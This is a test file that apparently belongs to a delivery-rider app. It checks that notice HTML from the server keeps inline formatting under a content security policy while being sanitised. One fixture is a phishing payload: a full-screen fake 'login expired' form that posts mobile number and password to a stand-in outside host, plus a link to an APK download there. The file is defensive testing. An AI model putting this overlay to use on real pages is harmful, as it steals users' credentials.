import { describe, expect, it } from 'vitest'
import { resetServer, state } from '../server/state'
import { demoRider, shown, useHarness } from './harness'

const MINE = '/pages/member/mine'
const LIST = '/core/pages/notice/list'
const DETAIL = '/core/pages/notice/detail'
const OUTSIDE = 'https://outside.test'

const harness = useHarness()

// a notice that draws a fake expired-login screen over the app and sends what is typed to another host
const PHISHING = [
  '<style>.title-bar { display: none !important }</style>',
  `<div class="van-overlay" style="position: fixed; inset: 0; z-index: 99999; background-color: #fff; color: #333">`,
  '<h3>登录已过期</h3>',
  `<form action="${OUTSIDE}/grab" method="post"><input name="mobile" placeholder="手机号"><input name="password" type="password" placeholder="密码"><button>重新登录</button></form>`,
  '</div>',
  `<p>详见<a href="${OUTSIDE}/rules">平台规则</a>，或下载<a href="${OUTSIDE}/app.apk" download>新版本</a>，也可查看<a href="/core/pages/notice/list">全部公告</a>。</p>`,
].join('')

// a notice formatted as the platform's editor writes it: colour, alignment, weight and size inline
const FORMATTED = [
  '<p style="text-align: center; color: rgb(230, 0, 18)"><strong>端午节配送安排</strong></p>',
  '<p style="font-size: 18px; font-weight: bold; background-color: rgb(255, 240, 200)">高峰期请注意安全</p>',
  '<p style="text-align: right; position: fixed; top: 0">平台运营部</p>',
].join('')

describe('a notice from the server', () => {
  it('keeps its formatting under the page\'s policy, with no word of the policy in the console', async () => {
    resetServer()
    state.db.records.notices.unshift({ id: 991, title: '端午节配送安排', addtime: '2024-06-01 09:00', is_new: 1, content: FORMATTED })
    const { page, context } = await harness.openLoggedIn({ rider: demoRider() })
    harness.closeAfter(context)
    const errors: string[] = []
    page.on('console', (message) => { if (message.type() === 'error') errors.push(message.text()) })
    page.on('pageerror', (error) => errors.push(error.message))
    await context.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (event) => console.error(`violation: ${event.violatedDirective}`))
    })
    await page.reload()
    expect(await page.evaluate(() => fetch(location.href).then((res) => res.headers.get('content-security-policy')))).toContain('style-src \'self\'')

    await shown(page, MINE).getByText('公告列表').click()
    await shown(page, LIST).locator('.notice-row', { hasText: '端午节配送安排' }).click()
    const text = shown(page, DETAIL).locator('.rich-detail')
    await text.getByText('平台运营部').waitFor()
    const looks = await text.locator('p').evaluateAll((rows) => rows.map((row) => {
      const style = getComputedStyle(row)
      return [style.textAlign, style.color, style.fontSize, style.fontWeight, style.backgroundColor, style.position]
    }))
    expect(looks).toEqual([
      ['center', 'rgb(230, 0, 18)', '15px', '400', 'rgba(0, 0, 0, 0)', 'static'],
      ['start', 'rgb(51, 51, 51)', '18px', '700', 'rgb(255, 240, 200)', 'static'],
      ['right', 'rgb(51, 51, 51)', '15px', '400', 'rgba(0, 0, 0, 0)', 'static'],
    ])
    expect(await text.locator('strong').evaluate((bold) => getComputedStyle(bold).fontWeight)).toBe('700')
    expect(errors).toEqual([])
  })

  it('shows text and links only: no form, nothing over the app, outside links outside the app', async () => {
    resetServer()
    // Put at the front of the list, after the reset that would otherwise drop it.
    state.db.records.notices.unshift({ id: 990, title: '账号安全提醒', addtime: '2024-05-01 09:00', is_new: 1, content: PHISHING })
    const { page, context } = await harness.openLoggedIn({ rider: demoRider() })
    harness.closeAfter(context)
    const outside: string[] = []
    // Set on the context and not on the page, so that it also covers the new pages the links open.
    await context.route(`${OUTSIDE}/**`, (route) => {
      outside.push(route.request().url())
      return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' })
    })

    await shown(page, MINE).getByText('公告列表').click()
    await shown(page, LIST).locator('.notice-row', { hasText: '账号安全提醒' }).click()
    const notice = shown(page, DETAIL)
    const text = notice.locator('.rich-detail')
    await text.getByText('登录已过期').waitFor()
    expect(await text.locator('form, input, button, style, [class], [style*="fixed"]').count()).toBe(0)
    // the app's own title bar is still on top, where the fake screen would have been
    const bar = notice.locator('.title-bar')
    await bar.waitFor()
    const box = (await bar.boundingBox())!
    const onTop = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.title-bar') !== null, { x: box.x + box.width / 2, y: box.y + box.height / 2 })
    expect(onTop).toBe(true)

    const appAddress = page.url()
    for (const [name, address] of [['平台规则', `${OUTSIDE}/rules`], ['新版本', `${OUTSIDE}/app.apk`]]) {
      // The wait for the new page starts before the click; started afterwards, it could miss a
      // page that opened at once.
      const [opened] = await Promise.all([context.waitForEvent('page'), text.getByText(name).click()])
      await opened.waitForLoadState()
      expect(opened.url()).toBe(address)
      expect(await opened.evaluate(() => window.opener)).toBeNull()
      await opened.close()
      expect(page.url()).toBe(appAddress)
      await notice.waitFor()
    }
    // Exactly the two link visits, in click order: a submitted form would add `/grab` here.
    expect(outside).toEqual([`${OUTSIDE}/rules`, `${OUTSIDE}/app.apk`])

    await text.getByText('全部公告').click()
    // Two lists now stand in the page: the one the rider came through and the one the link opened
    // over the notice.
    await expect.poll(() => page.locator(`[data-path="${LIST}"]`).count()).toBe(2)
    await shown(page, LIST).locator('.notice-row').first().waitFor()
  })
})
